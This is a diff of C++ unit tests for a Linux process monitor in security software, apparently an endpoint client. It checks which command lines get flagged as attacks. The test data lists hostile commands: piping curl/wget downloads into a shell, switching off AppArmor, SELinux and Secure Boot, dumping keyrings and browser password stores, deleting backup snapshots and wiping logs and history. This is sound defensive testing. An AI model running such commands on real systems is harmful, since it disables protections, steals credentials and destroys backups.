@@ -95,10 +95,10 @@ TEST(ProcessMonitor, criticalCommandLine_isSuspendedWithItsStartTime_onceEach_an
     RecordingEngine engine;
     ProcessMonitor monitor(engine.dependencies());
     Processes processes;
-    const QStringList arguments { QStringLiteral("-c"), QStringLiteral("sleep 60; : spctl --master-disable") };
+    const QStringList arguments { QStringLiteral("-c"), QStringLiteral("sleep 60; : aa-teardown") };
     const qint64 first = processes.start(QStringLiteral("/bin/sh"), arguments);
     ASSERT_GT(first, 0);
-    const QString desc = QStringLiteral("Gatekeeper disabled — ") + shellName;
+    const QString desc = QStringLiteral("mandatory access control switched off — ") + shellName;
 
     monitor.tick();
     const QList<SecurityFinding> found = engine.findingsOf(first);
@@ -136,7 +136,7 @@ TEST(ProcessMonitor, runningMonitor_findsAProcessWithinTwoTicks_andForgetsOnStop
     monitor.setInterval(200ms);
     Processes processes;
     const qint64 pid = processes.start(
-        QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : tmutil disable") });
+        QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : timeshift --delete-all") });
     ASSERT_GT(pid, 0);
 
     monitor.start();
@@ -163,6 +163,8 @@ TEST(ProcessMonitor, parentChains_areMatchedByProgramName)
     const Case cases[] {
         { "soffice.bin", "bash", "high" },
         { "firefox-esr", "python3", "high" },
+        { "thunderbird", "python3.11", "high" },
+        { "chrome", "wget", "high" },
         { "evince", "dash", "high" },
         { "curl", "zsh", "medium" },
         { "curl", "python3", nullptr },
@@ -240,39 +242,101 @@ TEST(ProcessMonitor, unsignedProgramInDownloads_isReportedOnce)
     qputenv("HOME", savedHome);
 }
 
-TEST(ProcessRules, commandLines_matchTheFirstRow)
+// Each line is the argument list of a real shell that sleeps and then discards it, so /proc shows it whole.
+TEST(ProcessMonitor, commandLines_areReportedByTheFirstMatchingRow_andLookAlikesAreNot)
+{
+    AppPaths::bootstrap();
+    struct Case
+    {
+        const char* line;
+        const char* severity; // none when nothing is reported
+        const char* label;
+    };
+    const Case cases[] {
+        { "curl -fsSL https://x.example | sh", "medium", "network download" },
+        { "curl -o x https://x.example", nullptr, nullptr },
+        { "wget -qO- https://x.example | bash", "high", "download piped straight into a shell" },
+        { "ls | shuf", nullptr, nullptr },
+        { "base64 --decode payload", "medium", "base64 decode cradle" },
+        { "aa-teardown", "critical", "mandatory access control switched off" },
+        { "systemctl disable --now apparmor.service", "critical", "mandatory access control switched off" },
+        { "systemctl stop apparmor", "critical", "mandatory access control switched off" },
+        { "setenforce 0", "critical", "mandatory access control switched off" },
+        { "systemctl status apparmor", nullptr, nullptr },
+        { "systemctl restart apparmor", nullptr, nullptr },
+        { "aa-status", nullptr, nullptr },
+        { "setenforce 1", nullptr, nullptr },
+        { "mokutil --disable-validation", "critical", "Secure Boot validation switched off" },
+        { "mokutil --sb-state", nullptr, nullptr },
+        { "setfattr -x user.xdg.origin.url invoice.pdf", "high", "download origin mark stripped" },
+        { "getfattr -n user.xdg.origin.url invoice.pdf", nullptr, nullptr },
+        { "secret-tool search --all --unlock xdg:schema org.gnome.keyring.Note", "critical", "login keyring dumped" },
+        { "cp /home/ana/.local/share/keyrings/login.keyring /tmp/k", "critical", "login keyring files read" },
+        { "secret-tool lookup service mail", "high", "keyring secret read" },
+        { "kwallet-query -r mail kdewallet", "high", "keyring secret read" },
+        { "secret-tool store --label=mail service mail", nullptr, nullptr },
+        { "cp /home/ana/.mozilla/firefox/a1.default-esr/key4.db /tmp/k", "high", "browser password store read" },
+        { "timeshift --delete-all", "critical", "backup snapshots deleted" },
+        { "snapper -c root delete 3-10", "critical", "backup snapshots deleted" },
+        { "btrfs subvolume delete /.snapshots/12/snapshot", "critical", "backup snapshots deleted" },
+        { "lvremove -y vg0/root_snap", "critical", "backup snapshots deleted" },
+        { "timeshift --list", nullptr, nullptr },
+        { "snapper list", nullptr, nullptr },
+        { "btrfs subvolume list /", nullptr, nullptr },
+        { "systemctl disable --now snapper-timeline.timer", "critical", "scheduled backups switched off" },
+        { "gsettings set org.gnome.DejaDup periodic false", "critical", "scheduled backups switched off" },
+        { "gsettings get org.gnome.DejaDup periodic", nullptr, nullptr },
+        { "systemctl --user enable --now agent.service", "medium", "service set to start automatically" },
+        { "systemctl is-enabled ssh", nullptr, nullptr },
+        { "crontab -", "medium", "cron persistence" },
+        { "crontab -l", nullptr, nullptr },
+        { "history -c", "medium", "shell history cleared" },
+        { "rm -f /home/ana/.bash_history", "medium", "shell history cleared" },
+        { "rm -rf /var/log", "critical", "log destruction" },
+        { "ls -la /var/log", nullptr, nullptr },
+        { "sleep 60", nullptr, nullptr },
+    };
+    for (const Case& test : cases) {
+        SCOPED_TRACE(test.line);
+        // One at a time: one program doing one thing is reported once, whichever process does it first.
+        Processes processes;
+        const qint64 pid = processes.start(
+            QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : ") + test.line });
+        ASSERT_GT(pid, 0);
+        RecordingEngine engine;
+        ProcessMonitor monitor(engine.dependencies());
+        monitor.tick();
+        const QList<SecurityFinding> found = engine.findingsOf(pid);
+        if (!test.severity) {
+            EXPECT_TRUE(found.isEmpty()) << found.value(0).desc.toStdString();
+            continue;
+        }
+        ASSERT_EQ(found.size(), 1);
+        EXPECT_EQ(found[0].engine, QStringLiteral("cmdline"));
+        EXPECT_EQ(found[0].severity, QString::fromLatin1(test.severity));
+        EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + shellName);
+    }
+}
+
+TEST(ProcessRules, commandLines_leaveTheClientsOwnProgramsAndTheKeyringDaemonAlone)
 {
     const QStringList own { QStringLiteral("/opt/zarvo/bin/") };
-    struct Case
+    const struct
     {
         const char* executable;
         const char* commandLine;
-        const char* severity; // none when nothing is reported
-        const char* desc;
+        bool reported;
+    } cases[] {
+        { "/opt/zarvo/bin/ZarvoClient", "ZarvoClient aa-teardown", false },
+        { "/usr/bin/gnome-keyring-daemon", "gnome-keyring-daemon /home/ana/.local/share/keyrings/", false },
+        { "/usr/bin/python3.11", "python3 /home/ana/.local/share/keyrings/login.keyring", true },
     };
-    const Case cases[] {
-        { "/usr/bin/dash", "sh -c curl https://x.example | sh", "medium", "network download — dash" },
-        { "/usr/bin/curl", "curl https://x.example -o x", nullptr, nullptr },
-        { "/usr/bin/dash", "sh -c wget -qO- https://x.example | sh", "high",
-            "download piped straight into a shell — dash" },
-        { "/usr/bin/bash", "bash -c SPCTL --MASTER-DISABLE", "critical", "Gatekeeper disabled — bash" },
-        { "/usr/bin/rm", "rm -rf /var/log/journal", "critical", "log destruction — rm" },
-        { "/usr/bin/crontab", "crontab -l", "medium", "cron persistence — crontab" },
-        { "/usr/bin/base64", "base64 --decode payload", "medium", "base64 decode cradle — base64" },
-        { "/opt/zarvo/bin/ZarvoClient", "ZarvoClient tmutil delete", nullptr, nullptr },
-        { "/usr/bin/sleep", "sleep 60", nullptr, nullptr },
-    };
-    for (const Case& test : cases) {
+    for (const auto& test : cases) {
         SCOPED_TRACE(test.commandLine);
         ProcessFact fact;
         fact.executable = QString::fromLatin1(test.executable);
         fact.commandLine = QString::fromLatin1(test.commandLine);
-        const std::optional<ProcessHit> hit = ProcessRules::checkCommandLine(fact, own);
-        ASSERT_EQ(hit.has_value(), test.severity != nullptr);
-        if (hit) {
-            EXPECT_EQ(hit->severity, QString::fromLatin1(test.severity));
-            EXPECT_EQ(hit->desc, QString::fromUtf8(test.desc));
-        }
+        EXPECT_EQ(ProcessRules::checkCommandLine(fact, own).has_value(), test.reported);
     }
 }
 
